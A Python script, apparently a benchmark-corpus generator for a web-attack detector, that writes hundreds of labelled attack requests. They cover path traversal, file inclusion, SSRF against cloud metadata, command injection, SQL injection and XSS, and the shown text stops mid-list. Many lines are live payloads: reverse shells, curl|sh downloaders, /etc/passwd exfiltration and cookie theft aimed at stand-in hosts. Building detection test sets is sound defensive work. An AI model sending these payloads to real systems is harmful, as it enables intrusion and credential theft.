#!/usr/bin/env python3
"""Writes bench/corpus/attack.txt: CATEGORY<TAB>REQUEST, requests as attackers send them."""
import random
import sys
import urllib.parse

rnd = random.Random(20261215)
out = []


def add(cat, req):
    req = req.replace(" ", "+")
    assert " " not in req and "\t" not in req and "\n" not in req, req
    out.append((cat, req))


def enc(s, safe=""):
    return urllib.parse.quote(s, safe=safe)


def plus(s):
    return s.replace(" ", "+")


def pct20(s):
    return s.replace(" ", "%20")


def comment(s):
    return s.replace(" ", "/**/")


def fullenc(s):
    return enc(s, safe="")


def dblenc(s):
    return fullenc(s).replace("%", "%25")


def rcase(s):
    return "".join(c.upper() if rnd.random() < 0.5 else c.lower() for c in s)


# ---------------------------------------------------------------- traversal
trav_targets = [
    "etc/passwd", "etc/shadow", "etc/hosts", "etc/issue", "etc/group", "proc/self/environ",
    "proc/self/cmdline", "proc/version", "var/log/apache2/access.log", "var/log/nginx/error.log",
    "windows/win.ini", "windows/system32/drivers/etc/hosts", "boot.ini", "WEB-INF/web.xml",
    "root/.ssh/id_rsa", "home/ubuntu/.bash_history", "usr/local/etc/php.ini", "opt/app/config/settings.py",
    "var/www/html/wp-config.php", "app/config/parameters.yml", ".env", "config/database.yml",
    "inetpub/wwwroot/web.config", "etc/nginx/nginx.conf", "etc/mysql/my.cnf", "var/run/secrets/kubernetes.io/serviceaccount/token",
    "srv/app/.git/config", "application.properties", "WEB-INF/classes/application.yml", "etc/ssh/sshd_config",
]
trav_prefixes = [
    "/download.php?file=", "/view?page=", "/static/", "/api/v1/files?path=", "/cgi-bin/viewer.cgi?doc=",
    "/image?name=", "/include.php?template=", "/getfile.aspx?f=", "/export?report=", "/lang.php?lang=",
    "/themes/", "/assets/", "/read.jsp?filename=", "/wiki/", "/help?topic=", "/load?resource=",
    "/attachment?id=1&path=", "/?file=", "/main.php?p=", "/pdf/generate?tpl=", "/dl/", "/files/",
]
seps = [
    ("../", "plain"), ("..%2f", "enc"), ("..%2F", "enc"), ("%2e%2e%2f", "enc"), ("%2E%2E%2F", "enc"),
    ("%2e%2e/", "enc"), ("..%252f", "dbl"), ("%252e%252e%252f", "dbl"), ("..%c0%af", "overlong"),
    ("%c0%ae%c0%ae/", "overlong"), ("..%c1%9c", "overlong"), ("..\\", "backslash"), ("..%5c", "backslash"),
    ("..%5C", "backslash"), ("..%255c", "dbl"), ("....//", "evasion"), ("..;/", "evasion"), (".%2e/", "enc"),
    ("%2e./", "enc"), ("..%u2215", "unicode"), ("%uff0e%uff0e%u2215", "unicode"), ("..%e0%80%af", "overlong"),
    ("..%25%35%63", "dbl"), ("..\\x5C", "nginx"), ("..///", "evasion"), (".../", "evasion"),
    ("%2e%2e%5c", "enc"), ("..%c0%2f", "overlong"), ("..%ef%bc%8f", "unicode"), ("..\\/", "evasion"),
]
for i in range(260):
    sep, _ = seps[i % len(seps)]
    depth = rnd.randint(2, 9)
    target = rnd.choice(trav_targets)
    if sep.endswith("\\") or "5c" in sep.lower() or "9c" in sep.lower():
        target = target.replace("/", rnd.choice(["\\", "%5c"]) if "%" in sep else "\\")
    pre = rnd.choice(trav_prefixes)
    add("traversal", pre + sep * depth + target)
# absolute-from-root style and odd shapes
for req in [
    "/..%2f..%2f..%2f..%2fetc/passwd", "/%2e%2e/%2e%2e/%2e%2e/etc/passwd", "/cgi-bin/.%2e/.%2e/.%2e/.%2e/etc/passwd",
    "/icons/.%2e/%2e%2e/%2e%2e/%2e%2e/etc/passwd", "/cgi-bin/%%32%65%%32%65/%%32%65%%32%65/%%32%65%%32%65/etc/passwd",
    "/static/..%5c..%5c..%5cwindows%5cwin.ini", "/..\\..\\..\\..\\boot.ini", "/scripts/..%c1%1c../winnt/system32/cmd.exe?/c+dir",
    "/scripts/..%c0%af../winnt/system32/cmd.exe?/c+dir+c:\\", "/msadc/..%255c../..%255c../..%255c../winnt/system32/cmd.exe?/c+dir",
    "/_vti_bin/..%c0%af..%c0%af..%c0%af..%c0%afwinnt/system32/cmd.exe?/c+dir", "/iisadmpwd/..%252f..%252f..%252fboot.ini",
    "/..%01/..%01/..%01/etc/passwd", "/.%00./.%00./etc/passwd", "/a/b/c/%2e%2e/%2e%2e/%2e%2e/%2e%2e/etc/shadow",
    "/foo/..;/..;/..;/manager/html", "/app/;/..;/admin/", "/static/%252e%252e/%252e%252e/etc/passwd",
    "/download?file=%252e%252e%252f%252e%252e%252fetc%252fpasswd", "/view?f=....\\\\....\\\\windows\\\\win.ini",
    "/index.php?page=....//....//....//etc/passwd", "/page?inc=..%2f..%2f..%2f..%2f..%2f..%2fproc%2fself%2fenviron",
    "/file?name=%2e%2e%2f%2e%2e%2f%2e%2e%2f%2e%2e%2fetc%2fpasswd%00.png", "/img?src=..%c0%af..%c0%af..%c0%afetc/passwd",
    "/res?path=%c0%ae%c0%ae%c0%af%c0%ae%c0%ae%c0%afetc%c0%afpasswd", "/get?p=%25c0%25ae%25c0%25ae/%25c0%25ae%25c0%25ae/etc/passwd",
    "/x?file=..%u2216..%u2216windows%u2216win.ini", "/x?file=%u002e%u002e%u2215%u002e%u002e%u2215etc%u2215passwd",
    "/admin/../../../../../../etc/passwd", "/files/..././..././..././etc/passwd", "/files/...//...//...//etc/passwd",
    "/api/download?path=/var/www/../../etc/passwd", "/fetch?u=file:/../../../../etc/passwd",
    "/..%255c..%255c..%255c..%255cwindows/win.ini", "/%5c..%5c..%5c..%5cwindows%5cwin.ini",
    "/resources/%2e%2e%2f%2e%2e%2f%2e%2e%2fWEB-INF%2fweb.xml", "/..;/WEB-INF/web.xml", "/static/../WEB-INF/web.xml",
    "/%c0%2e%c0%2e/%c0%2e%c0%2e/etc/passwd", "/..%c0%5c..%c0%5c..%c0%5cboot.ini", "/%e0%80%ae%e0%80%ae/etc/passwd",
    "/%f0%80%80%ae%f0%80%80%ae/%f0%80%80%ae%f0%80%80%ae/etc/passwd", "/assets/..%2F..%2F..%2F..%2Fetc%2Fhosts",
    "/view.php?doc=..\\x5C..\\x5C..\\x5Cwindows\\x5Cwin.ini", "/images/..%5C..%5C..%5C..%5Cinetpub%5Cwwwroot%5Cweb.config",
    "/theme?css=../../../../../../../../../../../../../../etc/passwd", "/cms?module=..%2F..%2F..%2F..%2F..%2Fetc%2Fpasswd%00",
    "/pub/%2e%2e%2f%2e%2e%2f%2e%2e%2f%2e%2e%2f%2e%2e%2f%2e%2e%2fboot.ini", "/q?f=..%252F..%252F..%252F..%252Fetc%252Fpasswd",
    "/remote/fgt_lang?lang=/../../../..//////////dev/cmdb/sslvpn_websession",
    "/dana-na/../dana/html5acc/guacamole/../../../../../../etc/passwd?/dana/html5acc/guacamole/",
    "/vpn/../vpns/cfg/smb.conf", "/jolokia/..%2f..%2fetc/passwd", "/static/..%2f..%2f..%2f..%2f..%2fetc/passwd",
    "/cgi-bin/.%%32%65/.%%32%65/.%%32%65/.%%32%65/etc/passwd", "/wp-content/plugins/mail-masta/inc/campaign/count_of_send.php?pl=/../../../../etc/passwd",
    "/opt?x=..%ef%bc%8f..%ef%bc%8fetc%ef%bc%8fpasswd", "/x/%2e%2e%5c%2e%2e%5c%2e%2e%5cwindows%5cwin.ini",
]:
    add("traversal", req)

# ---------------------------------------------------------------- lfi / rfi / wrappers / ssrf
rfi_hosts = ["http://198.51.100.23/shell.txt?", "http://203.0.113.77/c99.txt?", "https://evil.example/x.txt?",
             "http://192.0.2.66/r57.txt??", "ftp://203.0.113.9/pub/inc.txt", "http://198.51.100.4/id.txt%00",
             "//203.0.113.12/x.php", "http:%2f%2f198.51.100.8%2fs.txt%3f", "http%3A%2F%2F203.0.113.5%2Fevil.txt%3F",
             "https://pastebin.example/raw/Ab12Cd?", "\\\\203.0.113.50\\share\\x.php", "http://198.51.100.30:8080/inc.php?"]
rfi_params = ["/index.php?page=", "/main.php?include=", "/modules.php?file=", "/template.php?tpl=", "/view.php?path=",
              "/component/option,com_x/?mosConfig_absolute_path=", "/include.php?inc=", "/forum/admin.php?dir=",
              "/lib/base.php?root_path=", "/show.php?load=", "/cms/index.php?module=", "/portal.php?content=",
              "/gallery/init.php?HTTP_POST_VARS[GALLERY_BASEDIR]=", "/?lang=", "/admin/config.php?cfg_path="]
for h in rfi_hosts:
    for p in rnd.sample(rfi_params, 5):
        add("lfi-rfi", p + h)
wrappers = [
    "php://filter/convert.base64-encode/resource=index.php", "php://filter/read=string.rot13/resource=config.php",
    "php://filter/convert.base64-encode/resource=../config.php", "PHP://filter/convert.base64-encode/resource=/etc/passwd",
    "php://input", "php%3A%2F%2Finput", "php%3a//filter/resource=/etc/passwd", "php://fd/3", "php://stdin",
    "data://text/plain;base64,PD9waHAgc3lzdGVtKCRfR0VUWydjJ10pOyA/Pg==", "data:text/plain,%3C?php%20phpinfo();%20?%3E",
    "data://text/plain,<?php system('id');?>", "expect://id", "expect://ls", "zip://uploads/avatar.jpg%23shell.php",
    "phar://uploads/img.jpg/shell.php", "phar:///var/www/uploads/x.gif", "file:///etc/passwd", "file:///c:/windows/win.ini",
    "file://localhost/etc/passwd", "FILE:///etc/shadow", "file%3A%2F%2F%2Fetc%2Fpasswd", "glob://*", "compress.zlib://../../etc/passwd",
    "php://filter/zlib.deflate/convert.base64-encode/resource=/etc/passwd", "php%253A%252F%252Ffilter%252Fresource%253D%252Fetc%252Fpasswd",
    "ogg://x", "rar://uploads/a.rar%23x.php", "jar:http://198.51.100.1/x.jar!/", "netdoc:///etc/passwd",
    "gopher://127.0.0.1:6379/_FLUSHALL", "dict://127.0.0.1:11211/stats", "ldap://127.0.0.1:389/", "tftp://203.0.113.4/x",
    "php://filter/string.toupper|string.rot13/resource=index.php", "/proc/self/fd/2", "/proc/self/environ",
    "../../../../proc/self/environ%00", "/var/log/apache2/access.log", "C:\\xampp\\apache\\logs\\access.log",
]
lfi_params = ["/index.php?page=", "/index.php?file=", "/view.php?template=", "/?p=", "/read.php?f=", "/load.php?src=",
              "/display?document=", "/include.php?path=", "/cms.php?inc=", "/render?view=", "/lang.php?locale="]
for w in wrappers:
    for p in rnd.sample(lfi_params, 3):
        add("lfi-rfi", p + w)
ssrf = [
    "/proxy?url=http://169.254.169.254/latest/meta-data/iam/security-credentials/",
    "/fetch?u=http://169.254.169.254/latest/user-data", "/api/preview?link=http%3A%2F%2F169.254.169.254%2Flatest%2Fmeta-data%2F",
    "/image?src=http://metadata.google.internal/computeMetadata/v1/instance/service-accounts/default/token",
    "/render?url=http://[::ffff:a9fe:a9fe]/latest/meta-data/", "/load?url=http://2852039166/latest/meta-data/",
    "/webhook/test?target=http://169.254.169.254/metadata/instance?api-version=2021-02-01",
    "/og?url=http://0251.0376.0251.0376/latest/meta-data/", "/proxy.php?u=http://127.0.0.1:2375/containers/json",
    "/pdf?src=http://localhost:8500/v1/agent/self", "/thumb?url=http://100.100.100.200/latest/meta-data/",
    "/cgi-bin/proxy.cgi?url=gopher://127.0.0.1:25/_HELO", "/redirect?to=http://169.254.170.2/v2/credentials",
    "/api/fetch?uri=http://instance-data/latest/meta-data/", "/embed?href=http://127.0.0.1:9200/_cat/indices",
    "/import?feed=http://localhost:6379/", "/check?host=http://[fd00:ec2::254]/latest/meta-data/",
    "/geturl?url=file:///proc/self/environ", "/ssrf?u=http://169.254.169.254%23@example.com/",
    "/xmlrpc.php?url=http://127.0.0.1:22",
]
for s in ssrf:
    add("lfi-rfi", s)

# ---------------------------------------------------------------- command injection
cmds = [
    "id", "whoami", "uname -a", "cat /etc/passwd", "ls -la", "ls -la /", "pwd", "ifconfig", "ip a", "hostname",
    "wget http://198.51.100.23/x.sh -O /tmp/x", "curl -s http://203.0.113.7/a.sh | sh", "curl http://192.0.2.10/b|bash",
    "nc 203.0.113.9 4444 -e /bin/sh", "ping -c 3 198.51.100.2", "sleep 10", "echo vulnerable", "cat /etc/shadow",
    "rm -rf /tmp/*", "chmod 777 /tmp/x", "busybox wget http://198.51.100.44/mips", "nslookup x7f3.oast.example",
    "dir c:\\", "type c:\\windows\\win.ini", "net user", "ipconfig /all", "powershell -enc SQBFAFgA",
    "cmd.exe /c whoami", "certutil -urlcache -split -f http://203.0.113.9/a.exe a.exe", "python -c 'import os;os.system(\"id\")'",
    "perl -e 'print 1'", "bash -i >& /dev/tcp/203.0.113.9/4444 0>&1", "cd /tmp; tftp -g -r m 198.51.100.3",
    "echo d2hvYW1p | base64 -d | sh", "ps aux", "env", "cat /proc/version", "uname", "sh -c id", "php -r 'system(\"id\");'",
    "curl -d @/etc/passwd http://203.0.113.9/", "mkfifo /tmp/f", "/bin/busybox MIRAI", "netstat -an", "touch /tmp/pwned",
]
cmd_prefixes = ["/cgi-bin/ping.cgi?host=127.0.0.1", "/diag.php?ip=8.8.8.8", "/api/tools/dns?domain=example.com",
                "/admin/network?target=192.168.1.1", "/cgi-bin/status.cgi?dev=eth0", "/?ip=1.1.1.1", "/run?arg=test",
                "/convert?file=a.png", "/exec?name=report", "/backup.cgi?dir=/var", "/setup.cgi?lang=en", "/mail?to=a"]
cmd_seps = [";", "|", "||", "&&", "&", "%0a", "%0A", "%3b", "%7c", "%26%26", "`", "$(", "%60", "%24%28", "%0d%0a", "\n"]
for i in range(200):
    c = cmds[i % len(cmds)]
    sep = cmd_seps[i % (len(cmd_seps) - 1)]
    style = rnd.choice(["plus", "pct", "ifs", "tab", "enc"])
    if style == "plus":
        cc = plus(c)
    elif style == "pct":
        cc = pct20(c)
    elif style == "ifs":
        cc = c.replace(" ", rnd.choice(["${IFS}", "$IFS$9", "${IFS%??}"]))
    elif style == "tab":
        cc = c.replace(" ", "%09")
    else:
        cc = fullenc(c)
    if sep == "`":
        payload = "`" + cc + "`"
    elif sep == "$(":
        payload = "$(" + cc + ")"
    elif sep == "%60":
        payload = "%60" + cc + "%60"
    elif sep == "%24%28":
        payload = "%24%28" + cc + "%29"
    else:
        payload = sep + cc
    add("cmdi", rnd.choice(cmd_prefixes) + payload)
for req in [
    "/shell?cd+/tmp;rm+-rf+*;wget+http://198.51.100.23/jaws;sh+/tmp/jaws",
    "/cgi-bin/;cd${IFS}/var/tmp;rm${IFS}-rf${IFS}*;${IFS}wget${IFS}http://203.0.113.4/mozi.m;${IFS}sh${IFS}/var/tmp/mozi.m",
    "/setup.cgi?next_file=netgear.cfg&todo=syscmd&cmd=rm+-rf+/tmp/*;wget+http://192.0.2.99/Mozi.m+-O+/tmp/netgear;sh+netgear&curpath=/&currentsetting.htm=1",
    "/boaform/admin/formPing?target_addr=;wget%20http://198.51.100.5/bot.mips%20-O%20/tmp/b;chmod%20777%20/tmp/b;/tmp/b&waninf=1_INTERNET_R_VID_154",
    "/cgi-bin/luci/;stok=/locale?form=country&operation=write&country=$(id%3E/tmp/x)",
    "/tmUnblock.cgi?ttcp_ip=-h+%60cd+%2Ftmp%3B+wget+http%3A%2F%2F203.0.113.8%2Fx%60",
    "/language/Swedish${IFS}&&cd${IFS}/tmp;rm${IFS}-rf${IFS}*;wget${IFS}http://198.51.100.40/x;sh${IFS}x&>r&&tar${IFS}/string.js",
    "/cgi-bin/mainfunction.cgi?action=login&keyPath=%27%0A/bin/sh${IFS}-c${IFS}%27cd${IFS}/tmp;${IFS}wget${IFS}http://203.0.113.2/x%27%0A%27&loginUser=a&loginPwd=a",
    "/ping.php?ip=127.0.0.1%7Ccat%20/etc/passwd", "/ping?host=;cat$IFS/etc/passwd", "/cgi-bin/test.sh?a=|/bin/id",
    "/api/v1/exec?c=%60whoami%60", "/debug?cmd=$(cat%20/etc/passwd)", "/tools?q=a%0Aid%0A", "/x.cgi?f=a;/usr/bin/id;",
    "/index.php?arg=1;system('id');", "/convert?opt=-density+300;curl+203.0.113.9|sh", "/app?name=${IFS}id",
    "/apply.cgi?submit_button=Diagnostics&change_action=gozila_cgi&ping_ip=%60reboot%60",
    "/cgi-bin/admin.cgi?Command=sysCommand&Cmd=ifconfig", "/HNAP1/?cmd=`telnetd`", "/device.rsp?opt=sys&cmd=___S_O_S_T_R_E_A_MAX___&mdb=sos&mdc=cd%20%2Ftmp%3Bwget%20http%3A%2F%2F198.51.100.7%2Fx.sh",
    "/command.php?cmd=cd%20/tmp;%20wget%20http://192.0.2.3/x.sh;%20chmod%20+x%20x.sh;%20./x.sh",
    "/ws/v1/cluster/apps/new-application?x=|bash+-c+{echo,YmFzaA==}|{base64,-d}|{bash,-i}",
    "/cgi-bin/kerbynet?Section=NoAuthREQ&Action=x509List&type=*%22;id;%22",
    "/uapi-cgi/certmngr.cgi?action=createselfcert&local=anything&country=AA&state=%24(wget%20http://198.51.100.2/x)",
    "/?s=index/think\\app/invokefunction&function=call_user_func_array&vars[0]=system&vars[1][]=id",
    "/index.php?s=/Index/\\think\\app/invokefunction&function=call_user_func_array&vars[0]=shell_exec&vars[1][]=wget+http://203.0.113.5/t.sh",
    "/cgi-bin/php?-d+allow_url_include%3don+-d+auto_prepend_file%3dphp://input",
    "/php-cgi/php-cgi.exe?%ADd+allow_url_include%3d1+%ADd+auto_prepend_file%3dphp://input",
    "/index.php?-d+allow_url_include=on+-d+auto_prepend_file=php://input", "/cgi-bin/php5?%2dd+allow_url_include%3don",
    "/mgmt/tm/util/bash?utilCmdArgs=-c+id", "/api/ping?addr=127.0.0.1%26%26net%20user", "/status?iface=eth0%7C%7Cipconfig",
    "/lookup?d=example.com;nslookup+x.oast.example", "/nslookup.cgi?q=a%3Bpowershell%20-nop%20-c%20iex",
    "/router/diag?ip=127.0.0.1%0Abusybox+telnetd+-l+/bin/sh", "/cgi-bin/upload.cgi?name=a;echo${IFS}pwned",
    "/api/run?script=os.system('id')", "/?q=__import__('os').popen('id').read()", "/eval?code=Runtime.getRuntime().exec('id')",
    "/q?x=%22%3Bsystem(%22id%22)%3B%22", "/page?x=a|nc%20203.0.113.9%209001%20-e%20/bin/bash",
    "/x?cmd=;bash+-c+'sh+-i+>%26+/dev/tcp/203.0.113.9/9001+0>%261'",
]:
    add("cmdi", req)

# ---------------------------------------------------------------- sql injection
sqli_payloads = [
    "1' OR '1'='1", "1' OR 1=1-- -", "' OR ''='", "admin'--", "admin' #", "1 OR 1=1", "1) OR (1=1", "') OR ('a'='a",
    "\" OR \"\"=\"", "1\" OR \"1\"=\"1", "1 AND 1=1", "1 AND 1=2", "1' AND '1'='2", "1 UNION SELECT 1,2,3--",
    "-1 UNION ALL SELECT NULL,NULL,NULL-- -", "1' UNION SELECT username,password FROM users-- -",
    "0 UNION SELECT 1,group_concat(table_name),3 FROM information_schema.tables WHERE table_schema=database()--",
    "1' AND SLEEP(5)-- -", "1 AND (SELECT * FROM (SELECT(SLEEP(5)))a)", "1'; WAITFOR DELAY '0:0:5'--",
    "1 OR BENCHMARK(5000000,MD5(1))", "1' AND extractvalue(1,concat(0x7e,version()))-- -",
    "1 AND updatexml(1,concat(0x3a,(SELECT user())),1)", "1'||pg_sleep(5)--", "1; SELECT pg_sleep(5)--",
    "1 AND 1=CONVERT(int,@@version)--", "1'; EXEC xp_cmdshell 'whoami'--", "1' ORDER BY 5-- -", "1 ORDER BY 10",
    "1 GROUP BY 1,2,3--", "1' HAVING 1=1--", "1' INTO OUTFILE '/var/www/html/x.php'-- -",
    "1 UNION SELECT LOAD_FILE('/etc/passwd')", "1 AND (SELECT COUNT(*) FROM sysobjects)>0", "1' AND 1=(SELECT 1 FROM DUAL)--",
    "1 AND 1=randomblob(100000000)", "1 UNION SELECT name FROM sqlite_master--", "1' AND 1=UTL_INADDR.get_host_name((SELECT user FROM dual))--",
    "1 AND 6543=DBMS_PIPE.RECEIVE_MESSAGE(CHR(65),5)", "1' AND 'a'='a", "1 XOR 1", "1' RLIKE (SELECT 1)-- -",
    "1 AND IF(1=1,SLEEP(5),0)", "1 AND CASE WHEN (1=1) THEN 1 ELSE 0 END", "1 AND ASCII(SUBSTRING(@@version,1,1))=53",
    "1; DROP TABLE users--", "1'; INSERT INTO users VALUES ('x','y')--", "'; SHUTDOWN--", "1 AND ELT(1=1,SLEEP(5))",
    "1 AND 9436=9436", "1) AND 2543=2543 AND (4321=4321", "1' AND 3721=3721 AND 'xYzA'='xYzA",
    "1 UNION ALL SELECT NULL,CONCAT(0x7176627671,0x4a4b,0x71786b7a71),NULL-- -", "1' AND SLEEP(5) AND 'abc'='abc",
    "-1' UNION SELECT 1,@@version,3#", "1 AND (SELECT 1 FROM pg_sleep(5))", "1;SELECT CASE WHEN (1=1) THEN pg_sleep(5) ELSE pg_sleep(0) END--",
    "' UNION SELECT NULL,table_name FROM all_tables--", "1' AND (SELECT SUBSTR(banner,1,1) FROM v$version WHERE ROWNUM=1)='O",
    "1 PROCEDURE ANALYSE(EXTRACTVALUE(1,CONCAT(0x3a,version())),1)", "1' AND JSON_KEYS((SELECT CONVERT((SELECT CONCAT(0x7e,user())) USING utf8)))--",
    "1%' AND 1=1 AND '%'='", "' or 1=1 limit 1 -- -+", "x' AND email IS NULL; --", "1' and substring(version(),1,1)='5",
    "1 and (select 1 from(select count(*),concat(version(),floor(rand(0)*2))x from information_schema.tables group by x)a)",
    "1 union select 1,current_user,3", "1' and 1=cast((select password from users limit 1) as int)--", "' having 1=1 --",
    "1;declare @q varchar(99);set @q='\\\\x.oast.example\\a';exec master.dbo.xp_dirtree @q;--",
    "admin' or '1'='1'/*", "1' or sleep(5)#", "' or true--", "1 or true", "1' and false or 'a'='a",
]
sqli_ctx = ["/product.php?id=", "/item?id=", "/news.asp?id=", "/login.php?user=", "/catalog.aspx?cat=", "/search.php?q=",
            "/api/v1/users?sort=", "/article.jsp?aid=", "/shop/view?pid=", "/profile?uid=", "/report?year=", "/list.php?order=",
            "/wp-admin/admin-ajax.php?action=get&id=", "/category.php?c=", "/?id=", "/page.cfm?ArticleID="]


def sql_variant(p, mode):
    if mode == "plus":
        return plus(p).replace("'", rnd.choice(["'", "%27"])).replace("#", "%23").replace('"', "%22")
    if mode == "pct":
        return pct20(p).replace("'", "%27").replace("#", "%23").replace('"', "%22")
    if mode == "full":
        return fullenc(p)
    if mode == "comment":
        return comment(p).replace("'", "%27").replace("#", "%23").replace('"', "%22")
    if mode == "dbl":
        return dblenc(p)
    if mode == "case":
        return rcase(plus(p)).replace("'", "%27").replace("#", "%23").replace('"', "%22")
    if mode == "tab":
        return p.replace(" ", rnd.choice(["%09", "%0a", "%0d%0a", "%0b", "%a0", "%0c"])).replace("'", "%27").replace("#", "%23").replace('"', "%22")
    if mode == "raw":
        return plus(p).replace("#", "%23")
    raise ValueError(mode)


modes = ["plus", "pct", "full", "comment", "dbl", "case", "tab", "raw", "plus", "pct"]
for i, p in enumerate(sqli_payloads):
    for m in rnd.sample(modes, 4):
        add("sqli", rnd.choice(sqli_ctx) + sql_variant(p, m))
for req in [
    "/index.php?id=1+/*!50000UNION*/+/*!50000SELECT*/+1,2,3--", "/item?id=1/*!union*//*!select*/1,2", "/p?id=-1+uNiOn+aLl+SeLeCt+1,2,3",
    "/p?id=1+%55nion+%53elect+1,2", "/p?id=1+UNI%4fN+SEL%45CT+1", "/p?id=1%bf%27+or+1=1--+-", "/p?id=1%00%27+union+select+1--",
    "/p?id=1'+union+distinct+select+1,2--", "/p?id=1+union(select+1,2,3)", "/p?id=1%23%0aunion%23%0aselect+1", "/p?id=1--%0aunion--%0aselect+1",
    "/p?id=(select+1+from(select+count(*),concat((select+user()),0x3a,floor(rand(0)*2))x+from+information_schema.plugins+group+by+x)a)",
    "/p?id=1+and+0x31=0x31", "/p?id=1+and+char(65)=char(65)", "/p?id=1'+and+0=benchmark(3000000,sha1(1))--", "/p?id=1;exec+master..xp_cmdshell+'ping+x'",
    "/p?id=1+and+user_name()=user_name()", "/p?id=1+and+db_name()>0", "/p?id=1+union+select+@@datadir", "/p?id=1'+and+'x'like'x",
    "/p?user[$ne]=admin&pass[$ne]=x", "/login?username[$regex]=.*&password[$gt]=", "/api?filter={%22$where%22:%22sleep(5000)%22}",
    "/api/items?q={%22name%22:{%22$gt%22:%22%22}}", "/search?q=*)(uid=*))(|(uid=*", "/ldap?user=*)(%26(objectClass=*)",
    "/xpath?name='+or+'1'='1'+or+'a'='a", "/p?id=1+AND+3333=LIKE(CHAR(65,66,67,68,69,70,71),UPPER(HEX(RANDOMBLOB(500000000/2))))",
    "/p?id=1%20OR%20(SELECT%201%20FROM%20(SELECT%20SLEEP(5))x)", "/p?sort=(CASE+WHEN+(1=1)+THEN+name+ELSE+id+END)",
    "/p?order=id,(select+1+from+pg_sleep(5))", "/p?id=1+AND+GTID_SUBSET(CONCAT(0x71,(SELECT+database()),0x71),1)",
    "/graphql?query={users(filter:%22'+OR+1=1--%22){id}}", "/p?id=1'%20and%20extractvalue(rand(),concat(0x3a,(select%20schema_name%20from%20information_schema.schemata%20limit%200,1)))--%20-",
    "/p?cat=1%27%29%20UNION%20SELECT%20NULL%2CNULL%23", "/p?id=%2527%2520or%25201%253D1%2523", "/p?id=1%2527%2520AND%2520SLEEP%25285%2529%2523",
    "/p?name=admin%27%20--%20", "/p?q=%27%3B%20DROP%20TABLE%20members%3B%20--", "/p?id=1;waitfor%20delay%20'00:00:05'",
    "/p?id=1+having+1=1", "/p?id=1'+and+(select+1)=1+and+'1'='1", "/p?user=x'||'1'='1", "/p?id=1+union+values(1,2)",
]:
    add("sqli", req)

# ---------------------------------------------------------------- xss
xss_payloads = [
    "<script>alert(1)</script>", "<script>alert(document.cookie)</script>", "\"><script>alert(1)</script>",
    "<img src=x onerror=alert(1)>", "\"><img src=x onerror=prompt(1)>", "<svg/onload=alert(1)>", "<svg onload=confirm`1`>",
    "<body onload=alert(1)>", "<iframe src=javascript:alert(1)>", "<details open ontoggle=alert(1)>", "<input onfocus=alert(1) autofocus>",
    "<marquee onstart=alert(1)>", "<a href=\"javascript:alert(1)\">x</a>", "<object data=javascript:alert(1)>", "<embed src=//evil.example/x.swf>",
    "<video><source onerror=alert(1)>", "<audio src=x onerror=alert(1)>", "<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>",
    "<script src=//203.0.113.9/x.js></script>", "</title><script>alert(1)</script>", "</textarea><script>alert(1)</script>",
    "<scr<script>ipt>alert(1)</scr</script>ipt>", "<ScRiPt>alert(1)</sCrIpT>", "<svg><animate onbegin=alert(1) attributeName=x>",
    "<style>@import'//evil.example/x.css';</style>", "<meta http-equiv=refresh content=0;url=javascript:alert(1)>",
    "<base href=//evil.example/>", "<form action=javascript:alert(1)><button>x", "<x onclick=alert(1)>click", "<div style=x:expression(alert(1))>",
    "<link rel=import href=//evil.example>", "<isindex action=javascript:alert(1) type=image>", "<img src=\"x\" onmouseover=\"alert(1)\">",
    "<svg><script>alert&#40;1&#41;</script>", "<img src=x:alert(1) onerror=eval(src)>", "<body onpageshow=alert(1)>",
    "<select autofocus onfocus=alert(1)>", "<textarea autofocus onfocus=alert(1)>", "<keygen autofocus onfocus=alert(1)>",
    "<img src=1 onerror=fetch('//203.0.113.9/?c='+document.cookie)>",
]
xss_js = [
    "javascript:alert(1)", "javascript:alert(document.domain)", "JaVaScRiPt:alert(1)", "javascript://%0aalert(1)",
    "java%0ascript:alert(1)", "java%09script:alert(1)", "vbscript:msgbox(1)", "data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==",
    "data:text/html,<script>alert(1)</script>", "';alert(1);//", "\";alert(1);//", "'-alert(1)-'", "\\';alert(1);//",
    "'+alert(String.fromCharCode(88,83,83))+'", "\"onmouseover=\"alert(1)", "' onfocus='alert(1)' autofocus='", "\" autofocus onfocus=alert(1) x=\"",
    "x\" onerror=\"alert(1)", "top['al'+'ert'](1)", "eval(atob('YWxlcnQoMSk='))", "window.location='//evil.example/?'+document.cookie",
    "document.write(document.cookie)", "alert`1`", "prompt(1)", "confirm(1)", "(alert)(1)", "self[`alert`](1)",
    "constructor.constructor('alert(1)')()", "setTimeout('alert(1)')", "&lt;script&gt;alert(1)&lt;/script&gt;",
    "&#60;script&#62;alert(1)&#60;/script&#62;", "&#x3C;img src=x onerror=alert(1)&#x3E;", "\\u003cscript\\u003ealert(1)\\u003c/script\\u003e",
    "\\x3cscript\\x3ealert(1)\\x3c/script\\x3e", "%u003cscript%u003ealert(1)%u003c/script%u003e", "%uff1cscript%uff1ealert(1)%uff1c/script%uff1e",
    "jaVasCript:/*-/*`/*\\`/*'/*\"/**/(/* */oNcliCk=alert() )//", "<!--<img src=\"--><img src=x onerror=alert(1)//\">",
]
xss_ctx = ["/search?q=", "/index.php?name=", "/comment?text=", "/error?msg=", "/redirect?url=", "/login?next=", "/404?path=",
           "/profile?bio=", "/shop/search.aspx?keyword=", "/cgi-bin/guestbook.cgi?entry=", "/?s=", "/help?lang=en&title=",
           "/api/render?tpl=", "/go?returnUrl=", "/jsp/hello.jsp?name="]
for p in xss_payloads:
    for m in rnd.sample(["raw", "enc", "enc", "dbl", "partial", "upper"], 3):
        if m == "raw":
            v = plus(p).replace('"', "%22").replace("#", "%23")
        elif m == "enc":
            v = fullenc(p)
        elif m == "dbl":
            v = dblenc(p)
        elif m == "upper":
            v = fullenc(p).upper()
        else:
            v = enc(p, safe="=/()'`;:").replace("%20", "+")
        add("xss", rnd.choice(xss_ctx) + v)
for p in xss_js:
    for m in rnd.sample(["raw", "enc", "partial"], 2):
        if m == "raw":
            v = plus(p).replace('"', "%22").replace("#", "%23")
        elif m == "enc":
            v = fullenc(p)
        else:
            v = enc(p, safe="=/()'`;:,").replace("%20", "+")
        add("xss", rnd.choice(xss_ctx) + v)
for req in [
    "/%3Cscript%3Ealert(1)%3C/script%3E", "/<script>alert(1)</script>.html", "/search/%22%3E%3Csvg%20onload%3Dalert(1)%3E",
    "/index.php/%22%3E%3Cscript%3Ealert(document.domain)%3C%2Fscript%3E", "/wp-admin/admin.php?page=x&tab=%22%3E%3Cimg+src%3Dx+onerror%3Dalert(1)%3E",
